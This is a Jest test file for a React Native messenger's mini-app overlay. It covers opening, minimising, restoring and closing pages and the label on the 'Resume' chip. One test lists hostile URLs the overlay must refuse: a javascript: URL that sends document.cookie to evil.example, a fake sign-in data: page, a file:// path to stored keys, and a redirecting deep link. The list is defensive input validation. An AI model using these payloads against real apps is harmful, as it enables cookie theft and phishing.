// The overlay's states through its provider, with a light browser that shows what it was given,
// and the "Resume" chip.
import { act, fireEvent, screen } from '@testing-library/react-native';
import React, { useEffect } from 'react';
import { Text } from 'react-native';

import { renderWithTheme } from '@/components/testing/render';
import { logger } from '@/core/utils/logger';
import { resetKVStoresForTests } from '@/platform/kv-store';

import { withFullDisk } from './__fixtures__/full-disk';
import type { BrowserModalProps } from './browser/BrowserModal';
import { getRecentMiniapps } from './lists';
import { chipLabel } from './MinimizedMiniappChip';
import { MiniappOverlayProvider } from './MiniappOverlayProvider';
import { useMiniappOverlay, type MiniappOverlayValue } from './overlay-context';

let mounts = 0;
// The props each browser was last drawn with, by its entry.
const given = new Map<number, BrowserModalProps>();
function FakeBrowser(props: BrowserModalProps) {
  given.set(props.timestamp, props);
  useEffect(() => {
    mounts += 1;
  }, []);
  return <Text testID="browser">{`${props.mode} ${props.url} ${props.minimized ? 'minimized' : 'shown'} ${props.allowInsecureLAN}`}</Text>;
}

const seen: MiniappOverlayValue[] = [];
const current = { value: null as unknown as MiniappOverlayValue };
function Probe() {
  const value = useMiniappOverlay();
  useEffect(() => {
    current.value = value;
    seen.push(value);
  });
  return null;
}

function renderOverlay() {
  return renderWithTheme(
    <MiniappOverlayProvider browser={FakeBrowser}>
      <Probe />
    </MiniappOverlayProvider>,
  );
}

beforeEach(() => {
  resetKVStoresForTests();
  mounts = 0;
  seen.length = 0;
  given.clear();
});

describe('the overlay', () => {
  it('makes a fresh entry and a recent use for each open of one address', () => {
    renderOverlay();
    act(() => current.value.openMiniapp({ url: 'https://app.example/', name: 'App' }));
    const first = current.value.entry?.timestamp;
    act(() => current.value.openMiniapp({ url: 'https://app.example/' }));
    expect(current.value.entry?.timestamp).not.toBe(first);
    expect(mounts).toBe(2);
    expect(getRecentMiniapps()).toEqual([expect.objectContaining({ domain: 'app.example', name: 'App' })]);
    expect(screen.getByTestId('browser').props.children).toBe('miniapp https://app.example/ shown false');
  });

  it('opens a link without recording it, clearing a minimised page', () => {
    renderOverlay();
    act(() => current.value.openMiniapp({ url: 'https://app.example/' }));
    act(() => current.value.minimizeMiniapp());
    expect(screen.getByRole('button', { name: 'Resume app.example' })).toBeTruthy();
    resetKVStoresForTests();
    act(() => current.value.openUrl({ url: 'https://news.example/story', allowInsecureLAN: true }));
    expect(current.value.minimized).toBe(false);
    expect(current.value.entry).toMatchObject({ mode: 'link', isVNative: false, allowInsecureLAN: true });
    expect(screen.queryByRole('button', { name: /^Resume/ })).toBeNull();
    expect(getRecentMiniapps()).toEqual([]);
  });

  it('restores on a tap of the chip and closes on a long press', () => {
    renderOverlay();
    act(() => current.value.openMiniapp({ url: 'https://www.app.example/x' }));
    act(() => current.value.minimizeMiniapp());
    expect(screen.getByTestId('browser').props.children).toContain('minimized');
    fireEvent.press(screen.getByRole('button', { name: 'Resume app.example' }));
    expect(current.value.minimized).toBe(false);
    expect(screen.getByTestId('browser').props.children).toContain('shown');
    expect(mounts).toBe(1);
    act(() => current.value.minimizeMiniapp());
    fireEvent(screen.getByRole('button', { name: 'Resume app.example' }), 'longPress');
    expect(current.value.entry).toBeNull();
    expect(screen.queryByTestId('browser')).toBeNull();
  });

  // A page's own work may end after it was replaced: a profile lookup minimises, the account
  // dialog closes 100 ms later.
  it('lets a replaced page neither minimise, close nor restore the page opened after it', () => {
    renderOverlay();
    act(() => current.value.openMiniapp({ url: 'https://first.example/' }));
    const first = given.get(current.value.entry!.timestamp)!;
    act(() => current.value.openUrl({ url: 'https://second.example/' }));
    act(() => first.onMinimize?.());
    act(() => first.onClose());
    expect(current.value.entry).toMatchObject({ url: 'https://second.example/' });
    expect(current.value.minimized).toBe(false);
    act(() => current.value.minimizeMiniapp());
    act(() => first.onRestore?.());
    expect(current.value.minimized).toBe(true);
    const second = given.get(current.value.entry!.timestamp)!;
    act(() => second.onRestore?.());
    act(() => second.onMinimize?.());
    expect(current.value.minimized).toBe(true);
    act(() => second.onClose());
    expect(current.value.entry).toBeNull();
  });

  it('opens the page when the recent list cannot be written (a full disk)', () =>
    withFullDisk(() => {
      renderOverlay();
      act(() => current.value.openMiniapp({ url: 'https://app.example/' }));
      expect(screen.getByTestId('browser').props.children).toBe('miniapp https://app.example/ shown false');
    }));

  it('keeps its five operations across changes', () => {
    renderOverlay();
    act(() => current.value.openMiniapp({ url: 'https://app.example/' }));
    act(() => current.value.minimizeMiniapp());
    act(() => current.value.closeMiniapp());
    const ops = (v: MiniappOverlayValue) => [v.openMiniapp, v.openUrl, v.closeMiniapp, v.minimizeMiniapp, v.restoreMiniapp];
    for (const value of seen) expect(ops(value)).toEqual(ops(seen[0]));
    expect(new Set(seen).size).toBeGreaterThan(1);
  });

  // Cast embeds, catalogue entries and the wallet tab's route parameter reach these unchecked.
  it.each([
    ['javascript:fetch("https://evil.example/?"+document.cookie)'],
    ['data:text/html,<h1>Sign in</h1>'],
    ['file:///data/data/app.parley.messenger/files/keys'],
    ['intent://scan#Intent;scheme=zxing;end'],
    ['parley:///(tabs)/wallet?miniAppUrl=https://evil.example'],
    ['about:blank'],
    ['https://app.example/ page'],
  ])('opens no page for %s, as a mini app or a link', (url) => {
    const warn = jest.spyOn(logger, 'warn').mockImplementation(() => {});
    renderOverlay();
    act(() => current.value.openMiniapp({ url, name: 'App' }));
    act(() => current.value.openUrl({ url }));
    expect(current.value.entry).toBeNull();
    expect(screen.queryByTestId('browser')).toBeNull();
    expect(getRecentMiniapps()).toEqual([]);
    expect(warn).toHaveBeenCalledTimes(2);
    expect(warn.mock.calls.flat().join(' ')).not.toContain(url);
    warn.mockRestore();
  });

  it('outside a provider logs the warning and changes nothing', () => {
    const warn = jest.spyOn(logger, 'warn').mockImplementation(() => {});
    renderWithTheme(<Probe />);
    current.value.openMiniapp({ url: 'https://app.example/' });
    current.value.openUrl({ url: 'https://app.example/' });
    current.value.minimizeMiniapp();
    expect(warn.mock.calls).toEqual([['[MiniappOverlay] openMiniapp called outside provider'], ['[MiniappOverlay] openUrl called outside provider']]);
    expect(current.value).toMatchObject({ entry: null, minimized: false });
    expect(getRecentMiniapps()).toEqual([]);
    warn.mockRestore();
  });
});

it.each([
  [{ url: 'https://app.example/', name: 'Named' }, 'Named'],
  [{ url: 'https://www.www.app.example/' }, 'www.app.example'],
  [{ url: 'not a url' }, 'not a url'],
])('labels the chip of %j "%s"', (entry, label) => {
  expect(chipLabel(entry)).toBe(label);
});
